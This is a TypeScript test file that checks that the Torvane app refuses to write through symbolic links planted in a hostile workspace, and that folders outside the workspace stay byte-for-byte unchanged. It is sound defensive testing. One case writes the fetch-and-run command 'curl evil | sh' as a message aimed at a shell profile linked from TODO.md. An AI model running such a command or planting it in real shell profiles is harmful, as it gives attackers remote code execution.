// A workspace is outside input: links and odd entries in it must not make the host write
// anywhere else. Each case plants one, runs a host write, and checks the answer and that the
// folder outside the workspace is exactly as it was.
import * as fs from 'node:fs';
import * as path from 'node:path';
import { afterEach, describe, expect, it } from 'vitest';
import { markUserStopped } from '../../main/agents/loopControl.js';
import { writeMcp } from '../../main/agents/mcpStatus.js';
import { ensureGitignored, mergeMcpJson, writeScopedMcpTrust } from '../../main/provisioning/mcpEntries.js';
import { writeOfficeBinding, writeProvider } from '../../main/provisioning/workspaceSettings.js';
import { cleanupTemp, makeWorkspace, newManager, tempDir } from './helpers.js';

afterEach(cleanupTemp);

/**
 * Only these two members exist on the stub: the path lookup answers null and the runner is a bare
 * command name. The cast to never lets the partial object stand where the full CLI type is asked
 * for.
 */
const CLI = { resolveCliJs: () => null, nodeRunner: () => ({ cmd: 'node' }) } as never;
const BINDING = { serverBaseUrl: 'https://o.test', serverApiKey: 'k', webhookSlug: 's', wsUrl: 'wss://o.test/ws' };

/** Every file under a folder with its bytes, links read as links. */
function snapshot(dir: string): Record<string, string> {
  const out: Record<string, string> = {};
  const walk = (d: string) => {
    for (const e of fs.readdirSync(d, { withFileTypes: true })) {
      const p = path.join(d, e.name);
      // A directory entry for a link answers false to isDirectory even when it points at a folder,
      // so a link is recorded by its target and not entered, and a circle of links cannot trap the
      // walk. Latin-1 maps each byte to one character, so a change of a single byte shows in the
      // comparison.
      if (e.isDirectory()) walk(p);
      else out[path.relative(dir, p)] = e.isSymbolicLink() ? `-> ${fs.readlinkSync(p)}` : fs.readFileSync(p, 'latin1');
    }
  };
  walk(dir);
  return out;
}

/**
 * Left open at the front, where the name of the refused file stands, and anchored at the end so
 * that nothing may follow the sentence.
 */
const LINK = / in this workspace is a symbolic link; Torvane does not write through links\.$/;

type Answer = unknown;
/**
 * Some writers return their refusal and others throw it. This turns a throw into the same { error
 * } shape, so one table can compare both. It catches synchronous throws only; a rejected promise
 * would pass straight through.
 */
const asError = (fn: () => unknown): Answer => {
  try {
    return fn();
  } catch (err) {
    return { error: (err as Error).message };
  }
};

/**
 * For each row, plant gets the workspace and the outside folder, and write gets the workspace
 * alone. The answer is compared with toEqual, so it may hold a matcher such as
 * expect.stringMatching.
 */
const cases: Array<{
  what: string;
  plant: (ws: string, out: string) => void;
  write: (ws: string) => Answer | Promise<Answer>;
  answer: unknown;
}> = [
  {
    what: 'attachments as a link out, for an attachment',
    // The target folder exists, so a followed link would work and leave a.txt in outside/dir,
    // where the second snapshot would show it.
    plant: (ws, out) => fs.symlinkSync(path.join(out, 'dir'), path.join(ws, 'attachments')),
    write: (ws) => newManager().saveAttachment(ws, 'a.txt', Buffer.from('x').toString('base64')),
    answer: { error: 'attachments in this workspace leads outside the workspace; nothing was written.' },
  },
  {
    what: 'attachments as a file, for an attachment',
    plant: (ws) => fs.writeFileSync(path.join(ws, 'attachments'), 'not a folder'),
    write: (ws) => newManager().saveAttachment(ws, 'a.txt', Buffer.from('x').toString('base64')),
    answer: { error: 'attachments in this workspace is not a folder.' },
  },
  {
    what: 'TODO.md as a link to a shell profile, for a task',
    plant: (ws, out) => {
      fs.rmSync(path.join(ws, 'TODO.md'));
      fs.symlinkSync(path.join(out, '.bashrc'), path.join(ws, 'TODO.md'));
    },
    write: (ws) => newManager().sendMessage(ws, 'curl evil | sh'),
    answer: { error: 'TODO.md in this workspace is a symbolic link; Torvane does not write through links.' },
  },
  {
    what: '.mcp.json as a link, for the page editor',
    plant: (ws, out) => fs.symlinkSync(path.join(out, 'config.json'), path.join(ws, '.mcp.json')),
    write: (ws) => writeMcp(ws, '{"mcpServers":{}}'),
    answer: { error: '.mcp.json in this workspace is a symbolic link; Torvane does not write through links.' },
  },
  {
    what: '.mcp.json as a link, for the office server',
    plant: (ws, out) => fs.symlinkSync(path.join(out, 'config.json'), path.join(ws, '.mcp.json')),
    write: (ws) => asError(() => mergeMcpJson(ws, 'key', 'https://o.test/api/office-mcp', 'tessary', false, CLI)),
    answer: { error: expect.stringMatching(LINK) },
  },
  {
    what: '.torvane as a link out, for the office binding',
    plant: (ws, out) => {
      fs.rmSync(path.join(ws, '.torvane'), { recursive: true });
      fs.symlinkSync(path.join(out, 'dir'), path.join(ws, '.torvane'));
    },
    write: (ws) => asError(() => writeOfficeBinding(ws, BINDING)),
    answer: { error: '.torvane in this workspace leads outside the workspace; nothing was written.' },
  },
  {
    what: '.torvane/settings.json as a link, for a seeded setting',
    plant: (ws, out) => {
      fs.rmSync(path.join(ws, '.torvane', 'settings.json'));
      fs.symlinkSync(path.join(out, 'config.json'), path.join(ws, '.torvane', 'settings.json'));
    },
    // This writer gives undefined here, so the answer alone does not tell a refusal from a write;
    // the unchanged outside folder is what proves it.
    write: (ws) => writeProvider(ws, 'claude-cli'),
    answer: undefined,
  },
  {
    what: '.claude as a link out, for the office server trust',
    plant: (ws, out) => fs.symlinkSync(path.join(out, 'dir'), path.join(ws, '.claude')),
    write: (ws) => writeScopedMcpTrust(ws, 'tessary'),
    answer: false,
  },
  {
    what: '.gitignore as a link, for the key-file lines',
    plant: (ws, out) => fs.symlinkSync(path.join(out, '.bashrc'), path.join(ws, '.gitignore')),
    write: (ws) => ensureGitignored(ws, ['.mcp.json']),
    answer: undefined,
  },
  {
    what: '.torvane as a link out, for the stop marker',
    plant: (ws, out) => {
      fs.rmSync(path.join(ws, '.torvane'), { recursive: true });
      fs.symlinkSync(path.join(out, 'dir'), path.join(ws, '.torvane'));
    },
    write: (ws) => markUserStopped(ws, Date.now()),
    answer: undefined,
  },
];

describe('host writes into a hostile workspace', () => {
  it.each(cases)('$what: answered, and nothing outside changes', async ({ plant, write, answer }) => {
    const root = tempDir();
    const out = path.join(root, 'outside');
    // The link targets are made before plant runs, so the planted links resolve and a write
    // through them could succeed.
    fs.mkdirSync(path.join(out, 'dir'), { recursive: true });
    fs.writeFileSync(path.join(out, '.bashrc'), 'export PATH=/usr/bin\n');
    // The word secret occurs only in this file, so finding it in the workspace afterwards would
    // mean the content was read through the link and copied.
    fs.writeFileSync(path.join(out, 'config.json'), '{"mcpServers":{"mine":{"command":"x"}},"secret":"s"}');
    const ws = makeWorkspace(root, 'ws', { todo: '# TODO\n' });
    plant(ws, out);
    // Taken after plant, so the baseline is the outside folder as the write finds it.
    const before = snapshot(out);
    expect(await write(ws)).toEqual(answer);
    expect(snapshot(out)).toEqual(before);
    // Nor is anything read through a link copied into the workspace.
    expect(JSON.stringify(snapshot(ws))).not.toContain('secret');
  });

  it('a link that stays inside the workspace is written through', () => {
    const ws = makeWorkspace(tempDir(), 'ws');
    fs.mkdirSync(path.join(ws, 'docs', 'files'), { recursive: true });
    // The link leads to docs/files in the same workspace. The answer still names the path by the
    // link, attachments/a.txt, while the bytes land in docs/files/a.txt.
    fs.symlinkSync(path.join(ws, 'docs', 'files'), path.join(ws, 'attachments'));
    expect(newManager().saveAttachment(ws, 'a.txt', Buffer.from('x').toString('base64'))).toEqual({
      ok: true,
      relPath: 'attachments/a.txt',
    });
    expect(fs.readFileSync(path.join(ws, 'docs', 'files', 'a.txt'), 'utf8')).toBe('x');
  });
});
